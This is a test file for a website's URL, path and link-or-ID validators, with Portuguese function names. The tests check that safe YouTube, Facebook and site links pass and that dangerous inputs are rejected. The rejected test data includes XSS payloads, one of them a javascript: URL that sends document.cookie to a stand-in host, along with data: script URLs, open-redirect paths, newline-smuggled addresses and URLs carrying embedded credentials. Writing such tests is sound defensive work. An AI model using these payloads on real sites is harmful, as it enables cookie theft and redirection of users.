import { describe, expect, it } from 'vitest';
import {
  MAXIMO_DO_ENDERECO,
  motivoDoCaminhoRecusado,
  motivoDoEnderecoRecusado,
  motivoDoLinkOuIdRecusado,
  TEXTO_CAMINHO_INVALIDO,
  TEXTO_ENDERECO_COM_CREDENCIAIS,
  TEXTO_ENDERECO_INVALIDO,
  TEXTO_ENDERECO_LONGO,
  TEXTO_LINK_OU_ID_INVALIDO,
} from '@/core/utils/enderecoWeb';

describe('motivoDoEnderecoRecusado', () => {
  it.each([
    ['', null],
    ['https://www.youtube.com/watch?v=abc', null],
    ['http://youtu.be/abc', null],
    ['HTTPS://YOUTUBE.COM/live/x', null],
    ['https://facebook.com/corvela?ref=site#topo', null],
    ['javascript:alert(1)', TEXTO_ENDERECO_INVALIDO],
    ['javascript:fetch("//x.example/"+document.cookie)', TEXTO_ENDERECO_INVALIDO],
    ['javascript://%0Aalert(1)', TEXTO_ENDERECO_INVALIDO],
    ['data:text/html,<script>x</script>', TEXTO_ENDERECO_INVALIDO],
    ['www.youtube.com/watch?v=abc', TEXTO_ENDERECO_INVALIDO],
    ['youtu.be/abc', TEXTO_ENDERECO_INVALIDO],
    ['/watch?v=abc', TEXTO_ENDERECO_INVALIDO],
    ['https://', TEXTO_ENDERECO_INVALIDO],
    ['ftp://x.ao/v', TEXTO_ENDERECO_INVALIDO],
    // A browser drops the line break and would open what the check never saw.
    ['https://exa\nmple.ao', TEXTO_ENDERECO_INVALIDO],
    ['https://example.ao/a b', TEXTO_ENDERECO_INVALIDO],
    ['https://utilizador@youtube.com/watch?v=abc', TEXTO_ENDERECO_COM_CREDENCIAIS],
    ['https://:segredo@youtube.com/watch?v=abc', TEXTO_ENDERECO_COM_CREDENCIAIS],
    ['https://user:senha@example.ao/x', TEXTO_ENDERECO_COM_CREDENCIAIS],
    [`https://youtu.be/${'a'.repeat(MAXIMO_DO_ENDERECO - 17)}`, null],
    [`https://youtu.be/${'a'.repeat(MAXIMO_DO_ENDERECO - 16)}`, TEXTO_ENDERECO_LONGO],
  ])('"%s" gives %s', (texto, motivo) => {
    expect(motivoDoEnderecoRecusado(texto)).toBe(motivo);
  });
});

describe('motivoDoCaminhoRecusado', () => {
  it.each([
    ['', null],
    ['/socios', null],
    ['/noticias/corvela-vence?x=1#fim', null],
    ['/', null],
    ['//x.example/roubo', TEXTO_CAMINHO_INVALIDO],
    ['/\\x.example', TEXTO_CAMINHO_INVALIDO],
    ['noticias/1', TEXTO_CAMINHO_INVALIDO],
    ['https://www.corveladotarrafe.ao/loja', TEXTO_CAMINHO_INVALIDO],
    ['javascript:alert(1)', TEXTO_CAMINHO_INVALIDO],
    ['/loja\n', TEXTO_CAMINHO_INVALIDO],
    [`/${'a'.repeat(MAXIMO_DO_ENDERECO)}`, TEXTO_ENDERECO_LONGO],
  ])('"%s" gives %s', (texto, motivo) => {
    expect(motivoDoCaminhoRecusado(texto)).toBe(motivo);
  });
});

describe('motivoDoLinkOuIdRecusado', () => {
  it.each([
    ['https://youtu.be/corvela-derbi', null],
    ['dQw4w9WgXcQ', null],
    ['pb-corvela-77', null],
    ['3f2b9c1e-7d4a-4b8e-9f00-5c1d2e3a4b5c', null],
    ['javascript:alert(1)', TEXTO_LINK_OU_ID_INVALIDO],
    ['youtu.be/abc', TEXTO_LINK_OU_ID_INVALIDO],
    ['id com espaços', TEXTO_LINK_OU_ID_INVALIDO],
    ['https://eu:segredo@youtu.be/abc', TEXTO_ENDERECO_COM_CREDENCIAIS],
  ])('"%s" gives %s', (texto, motivo) => {
    expect(motivoDoLinkOuIdRecusado(texto)).toBe(motivo);
  });
});
